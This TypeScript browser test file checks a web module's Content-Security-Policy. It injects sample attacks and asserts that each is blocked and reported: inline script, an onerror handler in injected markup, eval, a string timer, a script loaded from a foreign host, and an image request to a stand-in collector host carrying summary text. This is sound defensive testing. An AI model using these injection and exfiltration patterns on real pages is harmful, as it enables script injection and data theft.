import { createHash } from "node:crypto";
// The module's Content-Security-Policy in real Chromium: every page runs under it, and what it forbids
// is reported and never runs.
import type { Frame } from "playwright-core";
import { afterEach, describe, expect, it } from "vitest";
import { api, type HostSession } from "./harness";
import { openCase, PAGE_CASES, type PageCase } from "./module_pages";
import { CREATED, cacheEntry, recording } from "./recording_support";

interface Violation {
  directive: string;
  blocked: string;
}

let session: HostSession | undefined;

afterEach(async () => {
  await session?.close();
  session = undefined;
});

/** Opens `page` with every violation of every frame recorded from the first script on. */
async function openRecording(page: PageCase): Promise<{ s: HostSession; f: Frame }> {
  const opened = await openCase(page, {
    beforeReload: (s) =>
      s.page.context().addInitScript(() => {
        // A frame's first blank document hands its window on to the page it loads: one list per window.
        const w = window as unknown as { cspViolations?: Array<{ directive: string; blocked: string }> };
        if (w.cspViolations) return;
        const list: Array<{ directive: string; blocked: string }> = [];
        w.cspViolations = list;
        window.addEventListener("securitypolicyviolation", (e) =>
          list.push({ directive: e.effectiveDirective, blocked: e.blockedURI }),
        );
      }),
  });
  session = opened.s;
  return opened;
}

const DISCOVER: PageCase = { name: "discover", route: "discover" };

const violations = (f: Frame) => f.evaluate(() => (window as unknown as { cspViolations: Violation[] }).cspViolations);

describe("the module's Content-Security-Policy", () => {
  it("is set by the page itself, before any script", async () => {
    const { f } = await openRecording(DISCOVER);
    const policy = await f.evaluate(() => {
      const meta = document.head.firstElementChild?.nextElementSibling;
      return meta?.getAttribute("http-equiv") === "Content-Security-Policy" ? meta.getAttribute("content") : null;
    });
    // The start page's frame was drawn at build time: its one script, in the page, is allowed by hash.
    const script = await f.evaluate(() => document.querySelector("script:not([src])")?.textContent ?? "");
    const hash = createHash("sha256").update(script, "utf8").digest("base64");
    expect(policy).toContain(`script-src 'self' 'sha256-${hash}';`);
    expect(policy).toContain(`connect-src 'self' ${api.url("app")} ${api.url("newApp")} `);
    expect(policy).not.toMatch(/unsafe-eval|script-src[^;]*unsafe-inline/);
    // Every sheet is known when the module is built: allowed by its hash, not inline styles at large.
    expect(policy).toMatch(/style-src 'self' 'unsafe-hashes'( 'sha256-[A-Za-z0-9+/]+=*')+;/);
    // Pictures from the module's own hosts only: text that became markup cannot fetch an address.
    const images = /img-src ([^;]*)/.exec(policy ?? "")?.[1].split(" ");
    expect(images?.filter((source) => !source.includes("zunari.app"))).toEqual([
      "'self'",
      "data:",
      "blob:",
      api.url("app"),
      api.url("newApp"),
    ]);
  });

  it("draws a summary's table with its aligned cells, and reports nothing", async () => {
    const table = "| Item | Owner | Due |\n| :--- | :---: | ---: |\n| Beta | Ana | Friday |";
    const { f } = await openRecording({
      name: "summary with a table",
      route: "translate_record_page",
      args: recording(),
      entries: {
        [`aiSummarize${CREATED}`]: cacheEntry({ summaryId: "s", summary: `# Plan\n\n${table}` }),
      },
      reach: async (_s, frame) => {
        await frame.locator(".record-tab").nth(1).click();
        await frame.locator(".zu-markdown td").first().waitFor();
      },
    });
    const aligns = await f
      .locator(".zu-markdown td")
      .evaluateAll((cells) => cells.map((cell) => getComputedStyle(cell).textAlign));
    expect(aligns).toEqual(["left", "center", "right"]);
    expect(await violations(f)).toEqual([]);
  });

  it.each(PAGE_CASES)("draws $name without a violation", async (page) => {
    const { f } = await openRecording(page);
    expect(await violations(f)).toEqual([]);
  });

  it.each<[string, string, (f: Frame, target: string) => Promise<unknown>]>([
    [
      "an inline script",
      "script-src-elem",
      (f) =>
        f.evaluate(() => {
          const script = document.createElement("script");
          script.textContent = "window.injectedRan = true;";
          document.head.append(script);
        }),
    ],
    [
      "an event handler in injected markup",
      "script-src-attr",
      (f) =>
        f.evaluate(() => {
          const holder = document.createElement("div");
          holder.innerHTML = '<img src="data:," onerror="window.injectedRan = true">';
          document.body.append(holder);
        }),
    ],
    [
      "eval",
      "script-src",
      // The driver's own evaluation may eval; the page's code, in a task of its own, may not.
      (f) =>
        f.evaluate(() => {
          setTimeout(() => {
            try {
              // biome-ignore lint/security/noGlobalEval: the very thing the policy must stop
              eval("window.injectedRan = true");
            } catch {
              // Refused, as it should be.
            }
          });
        }),
    ],
    [
      "a timer given as text",
      "script-src",
      (f) =>
        f.evaluate(() => {
          (setTimeout as (code: string) => number)("window.injectedRan = true");
        }),
    ],
    [
      "a script from another host",
      "script-src-elem",
      (f, target) =>
        f.evaluate((src) => {
          const script = document.createElement("script");
          script.src = src;
          document.head.append(script);
        }, `${target}/media/evil.js`),
    ],
    [
      "a picture from a host that is not one of the module's picture hosts",
      "img-src",
      // What a summary's Markdown image would fetch, with the summary's text in its address.
      (f) =>
        f.evaluate(() => {
          const img = new Image();
          img.onload = () => {
            (window as unknown as { injectedRan: boolean }).injectedRan = true;
          };
          img.src = "https://collector.example/p.gif?q=summary";
          document.body.append(img);
        }),
    ],
    [
      "a request to a host that is not an API host",
      "connect-src",
      (f, target) =>
        f.evaluate(async (url) => {
          await fetch(url).then(
            () => {
              (window as unknown as { injectedRan: boolean }).injectedRan = true;
            },
            () => {},
          );
        }, `${target}/ActivityRecruitment/ABC123`),
    ],
  ])("reports %s as a %s violation and never runs it", async (_what, directive, inject) => {
    const { f } = await openRecording(DISCOVER);
    // The invitation page's host is linked to, never called: the policy leaves it out of connect-src.
    const target = api.url("invite");
    await api.clearRequests();
    await inject(f, target);
    await expect.poll(() => violations(f)).toEqual([expect.objectContaining({ directive })]);
    expect(await f.evaluate(() => (window as unknown as { injectedRan?: boolean }).injectedRan)).toBeUndefined();
    expect(await api.requests("invite")).toEqual([]);
  });
});
